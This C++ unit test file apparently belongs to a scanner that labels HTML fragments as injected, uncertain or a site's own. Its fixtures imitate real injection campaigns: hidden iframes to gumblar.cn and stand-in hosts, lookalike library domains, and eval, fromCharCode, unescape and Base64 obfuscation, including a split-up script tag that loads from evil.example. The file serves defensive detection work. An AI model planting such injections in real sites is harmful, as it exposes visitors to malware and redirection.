// The labels of census fragments: what a fragment's text and place tell, and the label the
// reasons add up to. The cases are the shapes of real campaigns and of the embeds a site puts
// in its own pages.
#include "cli/report/fragment_labels.h"

#include <gtest/gtest.h>

#include <string>

namespace carvemontrix {
namespace {

constexpr std::string_view kKnown =
    "code.jquery.com\nyoutube.com\nplayer.vimeo.com\ngoogle-analytics.com\nmc.yandex.ru\n"
    "googletagmanager.com\n";

const KnownServices& Known() {
  static const KnownServices known = [] {
    std::string error;
    return *KnownServices::Parse(kKnown, error);
  }();
  return known;
}

struct Case {
  std::string_view name;
  FragmentKind kind;
  std::string text;
  FragmentLabel label;
  std::string_view firstReason;
  FragmentPlace place = {};
  std::size_t files = 50;  // of kRunFiles
};
constexpr std::size_t kRunFiles = 100;

FragmentVerdict Judge(const Case& c, const std::set<std::string>& siteHosts = {}) {
  const FragmentSigns signs = SignsOfText(c.kind, c.text, &Known());
  FragmentFacts facts;
  facts.kind = c.kind;
  facts.signs = &signs;
  facts.place = c.place;
  facts.files = c.files;
  facts.runFiles = kRunFiles;
  facts.siteHosts = &siteHosts;
  facts.known = &Known();
  return JudgeFragment(facts);
}

std::string Repeated(std::string_view piece, int times) {
  std::string text;
  for (int i = 0; i < times; ++i) text += piece;
  return text;
}

TEST(FragmentLabels, CampaignsAreLikelyInjectedAndTheSitesEmbedsItsOwn) {
  using K = FragmentKind;
  using L = FragmentLabel;
  FragmentPlace first, before, after;
  first.firstByte = true;
  before.beforePage = true;
  after.afterPage = true;
  const Case cases[] = {
      // Campaigns.
      {"tiny frame", K::Iframe,
       "<iframe src=\"http://gumblar.cn/in.php\" width=1 height=1></iframe>", L::Injected,
       "hidden frame"},
      {"frame hidden by its style", K::Iframe,
       "<iframe src='http://a.example/' style='visibility: hidden'></iframe>", L::Injected,
       "hidden frame"},
      {"frame off-screen", K::Iframe,
       "<iframe src=\"http://a.example/\" style=\"position:absolute; left:-5000px\"></iframe>",
       L::Injected, "hidden frame"},
      {"frame written by a script", K::Script,
       "<script>document.write('<iframe src=\"http://a.example/\" width=\"0\" height=\"0\">"
       "</iframe>')</script>",
       L::Injected, "hidden frame"},
      {"lookalike library host", K::Script,
       "<script src=\"http://jquery-code.su/jquery.min.js\"></script>", L::Injected,
       "lookalike of a known service"},
      {"known host as a prefix", K::Script,
       "<script src=\"//cdn.jquery.com.evil-cdn.ru/jquery.js\"></script>", L::Injected,
       "lookalike of a known service"},
      {"packed code", K::Script,
       "<script>eval(function(p,a,c,k,e,d){return p}('0 1',2,2,'a|b'.split('|'),0,{}))</script>",
       L::Injected, "obfuscated code"},
      {"text from numbers", K::Script,
       "<script>var s=String.fromCharCode(60,115,99,114,105,112,116,62,97);</script>", L::Injected,
       "obfuscated code"},
      {"escaped text", K::Script,
       "<script>document.write(unescape('" + Repeated("%3C%69", 12) + "'))</script>", L::Injected,
       "obfuscated code"},
      {"hex escapes", K::Script, "<script>var x=\"" + Repeated("\\x3c\\x73", 11) + "\";</script>",
       L::Injected, "obfuscated code"},
      {"Base64 blob", K::Script, "<script>var p=atob('" + Repeated("QUJD", 120) + "');</script>",
       L::Injected, "obfuscated code"},
      {"words cut to pass a search", K::Script,
       "<script>document.write('<scr'+'ipt src=\"'+'ht'+'tp://ev'+'il.example/x.js\"></scr' + "
       "'ipt>'); // google-analytics.com</script>",
       L::Injected, "obfuscated code"},
      {"script written with its URL escaped",
       K::Script,
       "<script>document.write(unescape('%3Cscript src=%22//counter.example.net/c.js%22%3E'));"
       "</script>",
       L::Injected,
       "foreign host",
       {},
       1},
      {"script written from nowhere named", K::Script,
       "<script>document.write('<script src=\"' + u + '\"><\\/script>');</script>", L::Unsure,
       "writes a script or frame"},
      {"script from a foreign host written in", K::Script,
       "<script>var s=document.createElement('script');s.src='http://stat-counter.example/c.js';"
       "document.body.appendChild(s);</script>",
       L::Injected, "foreign host"},
      {"foreign script on a long line", K::Script,
       "<script>var u='http://a.example/';" + Repeated("v=1;", kLongLine / 4) + "</script>",
       L::Injected, "foreign host"},
      {"inline code before the page", K::Script, "<script>go()</script>", L::Injected,
       "before the page", before},
      {"site file at the first byte", K::Script, "<script src=\"/js/x.js\"></script>", L::Unsure,
       "at the first byte", first},
      {"foreign frame after the page", K::Iframe, "<iframe src=\"http://a.example/\"></iframe>",
       L::Injected, "after the page", after},
      {"known name beside a foreign host", K::Script,
       "<script>// google-analytics.com\ndocument.write('<script src=\"http://a.example/x.js\">"
       "<\\/script>')</script>",
       L::Injected, "foreign host"},
      {"link before the page", K::Http, "http://casino.example", L::Injected, "before the page",
       before},
      {"link to a lookalike", K::Http, "http://www.youtube.com.watch.example", L::Injected,
       "lookalike of a known service"},
      // Unsure: a foreign host and nothing else.
      {"partner banner", K::Iframe, "<iframe src=\"http://partner.example/b.html\"></iframe>",
       L::Unsure, "foreign host"},
      {"redirect", K::Script, "<script>location.href='http://a.example/';</script>", L::Unsure,
       "foreign host"},
      {"partner link", K::Http, "http://partner.example", L::Unsure, "foreign host"},
      // The site's own.
      {"library from its CDN", K::Script,
       "<script src=\"https://code.jquery.com/jquery-3.7.1.min.js\"></script>", L::SitesOwn,
       "well-known service"},
      {"video", K::Iframe,
       "<iframe width=\"560\" height=\"315\" src=\"https://www.youtube.com/embed/x\"></iframe>",
       L::SitesOwn, "well-known service"},
      {"site's own script", K::Script, "<script src=\"js/menu.js\"></script>", L::SitesOwn,
       "the site's own file"},
      {"inline template code", K::Script, "<script>$(function(){ $('#menu').show(); });</script>",
       L::SitesOwn, "inline code"},
      {"classic analytics", K::Script,
       "<script>var gaJsHost = ((\"https:\" == document.location.protocol) ? \"https://ssl.\" : "
       "\"http://www.\");document.write(unescape(\"%3Cscript src='\" + gaJsHost + "
       "\"google-analytics.com/ga.js' type='text/javascript'%3E%3C/script%3E\"));</script>",
       L::SitesOwn, "well-known service"},
      {"counter", K::Script,
       "<script>(function(m,e,t,r,i,k,a){k=e.createElement(t),a=e.getElementsByTagName(t)[0],"
       "k.async=1,k.src=r,a.parentNode.insertBefore(k,a)})(window,document,\"script\","
       "\"https://mc.yandex.ru/metrika/tag.js\",\"ym\");</script>",
       L::SitesOwn, "well-known service"},
      {"tag manager frame for browsers without scripts", K::Noscript,
       "<noscript><iframe src=\"https://www.googletagmanager.com/ns.html?id=GTM-X\" height=\"0\" "
       "width=\"0\" style=\"display:none;visibility:hidden\"></iframe></noscript>",
       L::Unsure, "hidden frame"},
      {"minified library inline", K::Script,
       "<script>" + Repeated("a.fn.x=function(b){return String.fromCharCode(b+65536)};", 60) +
           "</script>",
       L::SitesOwn, "inline code"},
      {"picture as a data URL", K::Script,
       "<script>var img='data:image/png;base64," + Repeated("iVBORw0K", 100) + "';</script>",
       L::SitesOwn, "inline code"},
      {"one page's own code",
       K::Script,
       "<script>initMap();</script>",
       L::SitesOwn,
       "in one page only",
       {},
       1},
      {"link to a known service", K::Http, "http://www.youtube.com", L::SitesOwn,
       "well-known service"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(std::string(c.name));
    const FragmentVerdict verdict = Judge(c);
    EXPECT_EQ(FragmentLabelName(verdict.label), FragmentLabelName(c.label));
    ASSERT_FALSE(verdict.reasons.empty());
    EXPECT_EQ(verdict.reasons.front(), c.firstReason);
  }
}

TEST(FragmentLabels, AHostTheSiteLinksToThroughoutIsItsOwn) {
  const std::set<std::string> site{"www.our-shop.example"};
  const Case cases[] = {
      {"link", FragmentKind::Http, "http://www.our-shop.example", FragmentLabel::SitesOwn,
       "a host the site links to throughout"},
      {"script", FragmentKind::Script,
       "<script src=\"http://www.our-shop.example/js/a.js\"></script>", FragmentLabel::SitesOwn,
       "a host the site links to throughout"},
      {"beside a foreign one", FragmentKind::Script,
       "<script>a('http://www.our-shop.example/');b('http://x.example/')</script>",
       FragmentLabel::Unsure, "foreign host"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(std::string(c.name));
    const FragmentVerdict verdict = Judge(c, site);
    EXPECT_EQ(FragmentLabelName(verdict.label), FragmentLabelName(c.label));
    EXPECT_EQ(verdict.reasons.front(), c.firstReason);
  }
}

}  // namespace
}  // namespace carvemontrix
